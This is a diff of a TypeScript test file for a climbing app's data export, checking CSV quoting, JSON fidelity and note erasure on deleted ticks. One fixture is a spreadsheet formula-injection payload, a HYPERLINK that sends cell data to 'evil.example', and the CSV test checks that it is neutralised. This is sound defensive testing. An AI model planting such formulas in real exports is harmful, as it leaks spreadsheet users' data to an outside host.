@@ -7,7 +7,6 @@ import {
   SetReviewResponse,
   TICK_CSV_COLUMNS,
   parseCsv,
-  type ExportTickDto,
 } from '../../src/domain/index';
 import {
   Client,
@@ -29,6 +28,8 @@ let wallB: string;
 let gradeId: string;
 
 type TickRow = {
+  id?: string;
+  attempts?: number | null;
   userId: string;
   boulderId: string;
   type: string;
@@ -220,28 +221,52 @@ describe(`set review (${DB_LABEL})`, () => {
 
 describe(`data export (${DB_LABEL})`, () => {
   const awkward = 'Crimp, "the" one\nsecond line';
+  const formula = '=HYPERLINK("http://evil.example/?"&A2&E2,"Open video")';
 
+  /** A climber with two live ticks and a deleted one, on boulders with awkward names. */
   async function climberWithTicks() {
     const client = await loginAs(server, `export-${uuid()}@tavrel.test`);
     const me = await userId(client);
     const boulder = await insertBoulder(wallA, ago(3), { name: awkward });
+    const trap = await insertBoulder(wallA, ago(3), {
+      name: formula,
+      holdColors: '["red","blue"]',
+    });
+    const ids = { attempt: uuid(), send: uuid(), deleted: uuid() };
     await insertTicks([
-      { userId: me, boulderId: boulder, type: 'ATTEMPT', climbedAt: ago(2), gradeOpinion: 'HARD' },
       {
+        id: ids.attempt,
+        userId: me,
+        boulderId: trap,
+        type: 'ATTEMPT',
+        climbedAt: '2026-01-02T10:00:00.000Z',
+        attempts: 3,
+        gradeOpinion: 'HARD',
+        note: '@SUM(1+1)',
+      },
+      {
+        id: ids.send,
         userId: me,
         boulderId: boulder,
         type: 'SEND',
-        climbedAt: ago(1),
+        climbedAt: '2026-01-03T18:30:00.000Z',
         rating: 4,
         note: 'a, "b"\r\nc',
       },
-      { userId: me, boulderId: boulder, type: 'REPEAT', climbedAt: ago(0.5), deletedAt: ago(0.4) },
+      {
+        id: ids.deleted,
+        userId: me,
+        boulderId: boulder,
+        type: 'REPEAT',
+        climbedAt: '2026-01-04T09:00:00.000Z',
+        deletedAt: '2026-01-04T09:05:00.000Z',
+      },
     ]);
-    return { client, me };
+    return { client, me, boulder, trap, ids };
   }
 
-  test('JSON: the account as /me gives it and every tick with its names, as an attachment', async () => {
-    const { client } = await climberWithTicks();
+  test('JSON: the account as /me gives it, live ticks with their names, deleted ones apart', async () => {
+    const { client, ids } = await climberWithTicks();
     const res = await client.get('/me/export?format=json');
     assert.equal(res.status, 200);
     assert.match(
@@ -250,24 +275,24 @@ describe(`data export (${DB_LABEL})`, () => {
     );
     const data = DataExportResponse.parse(res.body);
     assert.deepEqual(data.account, (await client.get('/me')).body);
+    const plan = GymPlanResponse.parse((await client.get('/gym/plan')).body);
+    const [wall, grade] = [plan.walls[0].name, plan.grades[0].name];
+    // The JSON is faithful: names and notes exactly as written, formulas included.
     assert.deepEqual(
-      data.ticks.map((t) => [t.type, t.deletedAt !== null, t.boulderName, t.wallName]),
+      data.ticks.map((t) => [t.id, t.type, t.boulderName, t.note, t.wallName, t.gradeName]),
       [
-        ['REPEAT', true, awkward, data.ticks[0].wallName],
-        ['SEND', false, awkward, data.ticks[0].wallName],
-        ['ATTEMPT', false, awkward, data.ticks[0].wallName],
+        [ids.send, 'SEND', awkward, 'a, "b"\r\nc', wall, grade],
+        [ids.attempt, 'ATTEMPT', formula, '@SUM(1+1)', wall, grade],
       ],
     );
-    const plan = GymPlanResponse.parse((await client.get('/gym/plan')).body);
-    assert.equal(data.ticks[0].wallName, plan.walls[0].name);
-    assert.equal(data.ticks[0].gradeName, plan.grades[0].name);
-    // Only the caller's own ticks.
-    assert.ok(data.ticks.every((t) => t.boulder.name === awkward));
+    assert.deepEqual(
+      data.deletedTicks.map((t) => [t.id, t.type, t.deletedAt]),
+      [[ids.deleted, 'REPEAT', '2026-01-04T09:05:00.000Z']],
+    );
   });
 
-  test('CSV parses back to the same ticks, names with commas, quotes and line breaks included', async () => {
-    const { client } = await climberWithTicks();
-    const json = DataExportResponse.parse((await client.get('/me/export?format=json')).body);
+  test('CSV: the live ticks, text fields quoted, formula cells neutralised', async () => {
+    const { client, ids, boulder, trap } = await climberWithTicks();
     const res = await client.get('/me/export?format=csv');
     assert.equal(res.status, 200);
     assert.match(res.headers.get('content-type') ?? '', /^text\/csv/);
@@ -277,26 +302,75 @@ describe(`data export (${DB_LABEL})`, () => {
     );
     const [header, ...rows] = parseCsv(res.body as string);
     assert.deepEqual(header, [...TICK_CSV_COLUMNS]);
-    const cell = (v: string | number | null) => (v === null ? '' : String(v));
-    const expected = json.ticks.map((t: ExportTickDto) => [
-      t.id,
-      t.climbedAt,
-      t.type,
-      t.boulderId,
-      cell(t.boulderName),
-      t.gradeName,
-      t.wallName,
-      t.boulder.holdColors.join(' '),
-      cell(t.attempts),
-      cell(t.rating),
-      cell(t.gradeOpinion),
-      cell(t.note),
-      cell(t.boulder.strippedAt),
-      t.updatedAt,
-      cell(t.deletedAt),
+    const plan = GymPlanResponse.parse((await client.get('/gym/plan')).body);
+    const [wall, grade] = [plan.walls[0].name, plan.grades[0].name];
+    assert.deepEqual(rows, [
+      [
+        ids.send,
+        '2026-01-03T18:30:00.000Z',
+        'SEND',
+        boulder,
+        awkward,
+        grade,
+        wall,
+        'red',
+        '',
+        '4',
+        '',
+        'a, "b"\r\nc',
+        '',
+        '2026-01-03T18:30:00.000Z',
+        '',
+      ],
+      [
+        ids.attempt,
+        '2026-01-02T10:00:00.000Z',
+        'ATTEMPT',
+        trap,
+        `'${formula}`,
+        grade,
+        wall,
+        'red blue',
+        '3',
+        '',
+        'HARD',
+        "'@SUM(1+1)",
+        '',
+        '2026-01-02T10:00:00.000Z',
+        '',
+      ],
     ]);
-    assert.deepEqual(rows, expected);
-    assert.equal(rows[1][11], 'a, "b"\r\nc');
+  });
+
+  test('a deleted tick loses its note, in the database too', async () => {
+    const client = await loginAs(server, `forget-${uuid()}@tavrel.test`);
+    const me = await userId(client);
+    const boulder = await insertBoulder(wallA, ago(3));
+    const id = uuid();
+    const put = await client.put(`/me/ticks/${id}`, {
+      boulderId: boulder,
+      type: 'SEND',
+      climbedAt: ago(1),
+      rating: 5,
+      note: 'my secret beta',
+    });
+    assert.equal(put.status, 200);
+    assert.equal((await client.delete(`/me/ticks/${id}`)).status, 204);
+    const row = await db()
+      .selectFrom('tick')
+      .select(['note', 'rating', 'type', 'deletedAt'])
+      .where('id', '=', id)
+      .executeTakeFirstOrThrow();
+    assert.deepEqual([row.note, Number(row.rating), row.type], [null, 5, 'SEND']);
+    assert.ok(row.deletedAt);
+    // The deleted tick still counts where the statistics need it: in the changes since.
+    const since = await client.get(`/me/ticks?since=${encodeURIComponent(ago(2))}`);
+    const synced = since.body.ticks.find((t: { id: string }) => t.id === id);
+    assert.deepEqual(
+      [synced.note, synced.deletedAt !== null, synced.boulderId],
+      [null, true, boulder],
+    );
+    assert.ok(me);
   });
 
   test('a web build on another allowed origin can read the file name', async () => {
